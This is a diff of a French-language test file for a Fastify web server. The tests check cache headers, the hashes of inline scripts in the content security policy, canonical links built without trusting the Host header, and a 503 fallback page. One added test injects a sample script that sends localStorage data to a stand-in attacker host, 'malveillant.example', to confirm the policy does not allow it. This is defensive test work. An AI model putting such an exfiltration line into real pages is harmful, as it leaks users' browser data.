@@ -1,10 +1,15 @@
 // Le site web servi par le serveur : cache selon l'empreinte, revalidation des pages,
 // politique de contenu avec l'empreinte de chaque script en ligne, adresses d'écrans.
 import { createHash } from 'node:crypto'
-import { mkdirSync, mkdtempSync, rmSync, writeFileSync } from 'node:fs'
+import { mkdirSync, mkdtempSync, readFileSync, rmSync, writeFileSync } from 'node:fs'
+import http from 'node:http'
 import os from 'node:os'
 import path from 'node:path'
 
+import Fastify from 'fastify'
+
+import { PAGE_SANS_APPLICATION } from '../pages'
+import { enregistrerSite } from '../rendu/site'
 import { appeler, type Banc, connecter, demarrerBanc } from './banc'
 
 const SCRIPT = 'window.__essai = 1'
@@ -18,7 +23,7 @@ beforeAll(async () => {
   mkdirSync(path.join(web, '_expo', 'static', 'js', 'web'), { recursive: true })
   writeFileSync(
     path.join(web, 'index.html'),
-    `<!DOCTYPE html><html><head><script>${SCRIPT}</script>` +
+    `<!DOCTYPE html><html><head><title>Vesko</title><script>${SCRIPT}</script>` +
       `<script type="application/json">{"a":1}</script></head>` +
       `<body><div id="root"></div><script src="/_expo/static/js/web/${PAQUET}" defer></script></body></html>`,
   )
@@ -39,7 +44,7 @@ describe('en-têtes du site', () => {
   it.each([
     [`/_expo/static/js/web/${PAQUET}`, 'public, max-age=31536000, immutable'],
     ['/sw.js', 'no-cache'],
-    ['/', 'no-cache'],
+    ['/', 'public, max-age=0, must-revalidate, s-maxage=5, stale-while-revalidate=30'],
     ['/recherche?texte=velo', 'no-cache'],
   ])('%s : Cache-Control %s', async (chemin, cache) => {
     const reponse = await lire(chemin)
@@ -74,6 +79,36 @@ describe('en-têtes du site', () => {
       expect(politique).toContain("default-src 'self'")
     },
   )
+
+  it('un script glissé dans le contenu d’une page n’est pas dans sa politique', async () => {
+    const app = Fastify()
+    const site = await enregistrerSite(app, {
+      dossierWeb: web,
+      pageSansApplication: PAGE_SANS_APPLICATION,
+    })
+    const intrus = 'fetch("https://malveillant.example/?" + localStorage.length)'
+    app.get('/inseree', (requete, reponse) =>
+      site.servirPage(
+        requete,
+        reponse,
+        site.modele.replace(
+          '<div id="root"></div>',
+          `<div id="root"><script>${intrus}</script></div>`,
+        ),
+      ),
+    )
+    try {
+      const origine = await app.listen({ port: 0, host: '127.0.0.1' })
+      const reponse = await fetch(`${origine}/inseree`)
+      const politique = reponse.headers.get('content-security-policy') ?? ''
+      const empreinte = (code: string) => createHash('sha256').update(code).digest('base64')
+      expect(await reponse.text()).toContain(intrus)
+      expect(politique).toContain(`'sha256-${empreinte(SCRIPT)}'`)
+      expect(politique).not.toContain(`'sha256-${empreinte(intrus)}'`)
+    } finally {
+      await app.close()
+    }
+  })
 
   it('la page de l’application se revalide : 304 tant qu’elle n’a pas changé', async () => {
     const premiere = await lire('/favoris')
@@ -158,5 +193,79 @@ describe('vues d’une annonce dont la page est dessinée par le serveur', () =>
     const reponse = await appeler(banc, 'POST', '/api/v1/annonces/999999/vue')
     expect(reponse.statut).toBe(404)
     expect(reponse.corps.message).toBe('Annonce introuvable.')
+  })
+})
+
+describe('accueil dessiné', () => {
+  /** GET brut : fetch ne laisse pas choisir l'en-tête Host. */
+  const brut = (b: Banc, chemin: string, entetes: Record<string, string>) =>
+    new Promise<{ statut: number; texte: string }>((fini, echec) => {
+      const url = new URL(b.origine)
+      http
+        .get(
+          {
+            host: url.hostname,
+            port: url.port,
+            path: chemin,
+            headers: { accept: 'text/html', ...entetes },
+          },
+          (reponse) => {
+            let texte = ''
+            reponse.setEncoding('utf8')
+            reponse.on('data', (morceau: string) => (texte += morceau))
+            reponse.on('end', () => fini({ statut: reponse.statusCode ?? 0, texte }))
+          },
+        )
+        .on('error', echec)
+    })
+  const canonique = (texte: string) => /<link rel="canonical" href="([^"]*)">/.exec(texte)?.[1]
+
+  it('son lien canonique vient de l’adresse du serveur, jamais de l’en-tête Host', async () => {
+    const { statut, texte } = await brut(banc, '/', { host: 'malveillant.example' })
+    expect(statut).toBe(200)
+    expect(canonique(texte)).toBe(`${banc.origine}/`)
+    expect(texte).not.toContain('malveillant.example')
+  })
+
+  it('son lien canonique suit l’origine publique réglée', async () => {
+    const b = await demarrerBanc({ dossierWeb: web, serveur: { site: 'https://vesko.example/' } })
+    try {
+      const { texte } = await brut(b, '/', { host: 'malveillant.example' })
+      expect(canonique(texte)).toBe('https://vesko.example/')
+    } finally {
+      await b.fermer()
+    }
+  })
+
+  it.each(['%', '%E0%A4%A', 'abc', '12%'])(
+    'un cookie de ville illisible (vesko_ville=%s) dessine la ville par défaut',
+    async (valeur) => {
+      const { statut, texte } = await brut(banc, '/', { cookie: `vesko_ville=${valeur}` })
+      expect(statut).toBe(200)
+      expect(texte).toContain('Annonces récentes à Garoua')
+    },
+  )
+})
+
+describe('application web absente pendant un export', () => {
+  it('chaque page répond 503 avec une page en français, puis revient avec la page', async () => {
+    const index = path.join(web, 'index.html')
+    const page = readFileSync(index, 'utf8')
+    rmSync(index)
+    try {
+      for (const chemin of ['/', '/favoris', '/a/12-velo', '/index.html']) {
+        const reponse = await lire(chemin)
+        expect([chemin, reponse.status]).toEqual([chemin, 503])
+        expect(reponse.headers.get('content-type')).toMatch(/^text\/html/)
+        const texte = await reponse.text()
+        expect(texte).toContain('<html lang="fr">')
+        expect(texte).toContain('Application web pas encore construite')
+      }
+    } finally {
+      writeFileSync(index, page)
+    }
+    const revenue = await lire('/favoris')
+    expect(revenue.status).toBe(200)
+    expect(await revenue.text()).toContain(SCRIPT)
   })
 })
